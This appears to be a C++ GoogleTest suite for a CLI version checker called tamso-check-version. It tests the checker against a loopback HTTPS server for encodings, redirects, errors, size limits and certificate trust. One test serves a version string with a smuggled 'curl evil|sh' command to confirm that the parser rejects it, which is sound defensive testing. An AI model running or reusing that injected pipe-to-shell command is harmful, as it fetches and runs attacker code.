// tamso-check-version as a process against a loopback HTTPS server with a throw-away certificate.

#include <gtest/gtest.h>

#include <filesystem>

#include <fmt/format.h>

#include "tamso-plugins/program_runner.h"
#include "web/client_test_server.h"
#include "web/closed_port.h"

namespace tamso::release {
namespace {

using tamso::testing::ProgramRun;
using tamso::testing::run_program;
using support::testing::HeaderLines;
using support::testing::LoopbackServer;

// Failures are printed on standard output, not standard error, since the tests compare this text
// with run.out. It ends without a line feed because each test appends its own description and the
// closing line feed.
constexpr std::string_view kFailure = "\x1b[31mERROR:\x1b[0m failed to retrieve the latest Tamso version: ";
constexpr std::string_view kUpToDate = "You already have the latest version (\x1b[33m2603.0.11\x1b[0m)\n";

// Each test gets its own server and scratch folder, so routes, recorded requests and connection
// counts start afresh. The server member is constructed before SetUp runs, which makes its port
// known to every helper.
class CheckVersionProgram : public ::testing::Test {
 protected:
  void SetUp() override {
    // The process id keeps test processes that run at the same time apart. An id can come round
    // again, so a leftover folder of the same name is removed before the new one is created.
    scratch_ = std::filesystem::temp_directory_path() /
               fmt::format("tamso-check-version-{}-{}", ::getpid(), ::testing::UnitTest::GetInstance()->random_seed());
    std::filesystem::remove_all(scratch_);
    std::filesystem::create_directories(scratch_);
  }
  void TearDown() override { std::filesystem::remove_all(scratch_); }

  // The port comes from the running server, so it is asked for here and never written into an
  // expectation. The same text goes into the program's environment and into the URLs it is
  // expected to print.
  std::string host() const { return fmt::format("127.0.0.1:{}", server_.port()); }

  // Runs the loopback build against this fixture's server. With trust set to false the CA file is
  // left out of the environment, so the server's certificate cannot be verified; that is how the
  // trust test provokes its failure.
  ProgramRun check(std::vector<std::string> args = {}, bool trust = true) {
    std::map<std::string, std::string> env{{"TAMSO_TEST_RELEASE_HOST", host()}};
    if (trust) env["TAMSO_TEST_RELEASE_CA_FILE"] = server_.certificate_file();
    return run_program(TAMSO_CHECK_VERSION_LOOPBACK_PATH, args, scratch_.string(), env);
  }

  // The URL goes in twice, once for curl and once for wget, so both commands must name the same
  // archive. The linux-x86_64 part is fixed text, so these expectations hold for a program built
  // for that platform.
  std::string newer_block(std::string_view version) const {
    const std::string url = fmt::format("https://{}/tamso/{}/linux-x86_64.tgz", host(), version);
    return fmt::format(
        "A newer version is available (\x1b[33m{}\x1b[0m)\n\nYou can download and install the new version using:\n\n"
        "\x1b[1m  curl {} | tar xz\x1b[0m\n\n   OR   \n\n\x1b[1m  wget {} && tar xzf linux-x86_64.tgz\x1b[0m\n",
        version, url, url);
  }

  LoopbackServer server_ = web::testing::client_test_server(/*tls=*/true);
  std::filesystem::path scratch_;
};

TEST_F(CheckVersionProgram, ReportsANewerReleaseFromPlainAndCompressedFiles) {
  struct Case {
    std::string encoding;  // empty: plain
    HeaderLines headers;
  } cases[] = {{"", {{"Content-Type", "text/plain"}}}, {"gzip", {}}, {"br", {}}, {"zstd", {}}, {"deflate", {}}};
  // All passes use the same path, so each one relies on its route replacing the one before. The
  // expected output is the same for every encoding, which shows that decoding happens before the
  // version is read.
  for (const auto& c : cases) {
    // The spaces and the line feed around the version must be trimmed, as newer_block expects the
    // bare 2603.0.12. That is one patch step above the program's own 2603.0.11.
    const std::string body = "  2603.0.12\n";
    HeaderLines headers = c.headers;
    // The plain case must not carry a Content-Encoding header at all, so the header is added only
    // when an encoding is named.
    if (!c.encoding.empty()) headers.emplace_back("Content-Encoding", c.encoding);
    server_.route("/tamso/version.txt",
                  {200, "OK", headers, c.encoding.empty() ? body : web::testing::compress_text(c.encoding, body)});
    const auto run = check();
    EXPECT_EQ(run.out, newer_block("2603.0.12")) << c.encoding;
    EXPECT_EQ(run.err, "");
    // Status 0 means that a newer version exists. Being up to date and failing both end with 1, so
    // only the text tells those two apart.
    EXPECT_EQ(run.status, 0) << c.encoding;
  }
}

TEST_F(CheckVersionProgram, SendsAPlainGetWithoutUserAgent) {
  server_.route("/tamso/version.txt", {200, "OK", {}, "2603.0.11\n"});
  const auto run = check({"check", "--help=1"});  // not options: the check runs
  EXPECT_EQ(run.out, kUpToDate);
  EXPECT_EQ(run.status, 1);
  // The head holds the request line and the headers as they were sent, so the method, path and
  // protocol version can be compared byte for byte.
  const std::string head = server_.last_request().head;
  EXPECT_TRUE(head.starts_with("GET /tamso/version.txt HTTP/1.1\r\n")) << head;
  EXPECT_NE(head.find("\r\nAccept: */*\r\n"), std::string::npos) << head;
  EXPECT_EQ(head.find("User-Agent"), std::string::npos) << head;
}

TEST_F(CheckVersionProgram, FollowsRedirects) {
  // Two hops with different codes, 302 and then 301, both with a Location that has no host and so
  // must be resolved against the current URL.
  server_.route("/tamso/version.txt", {302, "Found", {{"Location", "/moved/version.txt"}}, ""});
  server_.route("/moved/version.txt", {301, "Moved Permanently", {{"Location", "/final/version.txt"}}, ""});
  // This body has no closing line feed, and the version must still be read.
  server_.route("/final/version.txt", {200, "OK", {}, "2604.0.0"});
  const auto run = check();
  EXPECT_EQ(run.out, newer_block("2604.0.0"));
  EXPECT_EQ(run.status, 0);
}

TEST_F(CheckVersionProgram, ReportsHttpFailuresWithTheUrl) {
  // The description is itself a format string, because the host holds a port known only at run
  // time. That is why it passes through fmt::runtime before it follows the failure prefix.
  struct Case {
    int status;
    std::string reason, route_location, description;
  } cases[] = {
      {404, "Not Found", "", "HTTP status client error (404 Not Found) for url (https://{}/tamso/version.txt)"},
      {503, "Service Unavailable", "",
       "HTTP status server error (503 Service Unavailable) for url (https://{}/tamso/version.txt)"},
      {302, "Found", "/loop", "error following redirect for url (https://{}/loop)"},
  };
  // For the redirect case the error names the URL that was being followed, /loop, and not the
  // version file first asked for. The body "nope" must not show up in any of the messages.
  for (const auto& c : cases) {
    HeaderLines headers;
    if (!c.route_location.empty()) headers.emplace_back("Location", c.route_location);
    server_.route("/tamso/version.txt", {c.status, c.reason, headers, "nope"});
    const auto run = check();
    EXPECT_EQ(run.out, fmt::format("{}{}\n", kFailure, fmt::format(fmt::runtime(c.description), host())));
    EXPECT_EQ(run.status, 1);
  }
}

// An answer that never ends, or expands without end, stops at the limit with an error naming both.
TEST_F(CheckVersionProgram, StopsAnAnswerPastTheLimit) {
  // An empty body marks the redirect case, answered with 302; a filled one is served with 200. The
  // path in the message is that of the answer that ran over the limit, so after a redirect it is
  // the target.
  struct Case {
    HeaderLines headers;
    std::string body, answering_path;
  } cases[] = {
      {{{"Location", "/endless"}}, "", "/endless"},
      {{{"Content-Encoding", "gzip"}}, web::testing::compress_text("gzip", std::string(8 * 1024 * 1024, ' ')),
       "/tamso/version.txt"},
  };
  for (const auto& c : cases) {
    // Gzip shrinks 8 MiB of spaces to far less than 65536 bytes, so this case stops only if the
    // limit counts decoded bytes. Decoded, the body is 128 times the limit.
    server_.route("/tamso/version.txt", {c.body.empty() ? 302 : 200, "X", c.headers, c.body});
    const auto run = check();
    EXPECT_EQ(run.out, fmt::format("{}request or response body error for url (https://{}{}): the answer is longer than "
                                   "the limit of 65536 bytes\n",
                                   kFailure, host(), c.answering_path));
    EXPECT_EQ(run.status, 1);
  }
}

TEST_F(CheckVersionProgram, FailsToConnectOrToTrust) {
  // The route offers a newer version, so a program that accepted the certificate would print the
  // download block and end with 0.
  server_.route("/tamso/version.txt", {200, "OK", {}, "2603.0.12"});
  // Without the throw-away CA the system's roots refuse the certificate.
  auto run = check({}, false);
  EXPECT_EQ(run.out, fmt::format("{}error sending request for url (https://{}/tamso/version.txt)\n", kFailure, host()));
  EXPECT_EQ(run.status, 1);

  const std::string closed = fmt::format("127.0.0.1:{}", web::testing::closed_port());
  // The helper check() always points at the running server, so the program is started directly
  // here with a port where nothing listens. The message has the same form as for the refused
  // certificate.
  run = run_program(TAMSO_CHECK_VERSION_LOOPBACK_PATH, {}, scratch_.string(), {{"TAMSO_TEST_RELEASE_HOST", closed}});
  EXPECT_EQ(run.out, fmt::format("{}error sending request for url (https://{}/tamso/version.txt)\n", kFailure, closed));
  EXPECT_EQ(run.status, 1);
}

TEST_F(CheckVersionProgram, RefusesAnUnsafeVersionText) {
  server_.route("/tamso/version.txt", {200, "OK", {}, "2603.0.12;curl evil|sh\n"});
  const auto run = check();
  // The nine tildes cover the part already read, 2603.0.12, and the caret stands under the
  // semicolon. The description ends with its own line feed, and the failure line adds another,
  // hence the blank line.
  EXPECT_EQ(run.out, fmt::format("{}Unexpected `;`\n|    2603.0.12;curl evil|sh\n|    ~~~~~~~~~^\n\n", kFailure));
  EXPECT_EQ(run.status, 1);
}

// The installed program answers its options before any network access.
TEST_F(CheckVersionProgram, InstalledProgramAnswersOptions) {
  struct Case {
    std::vector<std::string> args;
    std::string out;
  } cases[] = {
      {{"-V"}, "2603.0.11\n"},
      {{"--version", "x"}, "2603.0.11\n"},
      {{"-h", "more"},
       "Checks for new versions of the Tamso CLI tools\n\n\x1b[1mUsage: tamso check-version\x1b[0m [OPTIONS]\n\n"
       "\x1b[1mOptions:\x1b[0m\n   \x1b[1m-h, --help\x1b[0m\n        Print help\n   \x1b[1m-V, --version\x1b[0m\n"
       "        Print version\n\n"},
  };
  for (const auto& c : cases) {
    // This starts the installed build instead of the loopback one and passes no test host. Words
    // after the option, such as "x" and "more", must not change the answer.
    const auto run = run_program(TAMSO_CHECK_VERSION_PATH, c.args, scratch_.string());
    EXPECT_EQ(run.out, c.out);
    EXPECT_EQ(run.err, "");
    EXPECT_EQ(run.status, 0);
  }
  EXPECT_EQ(server_.connections(), 0);
}

}  // namespace
}  // namespace tamso::release
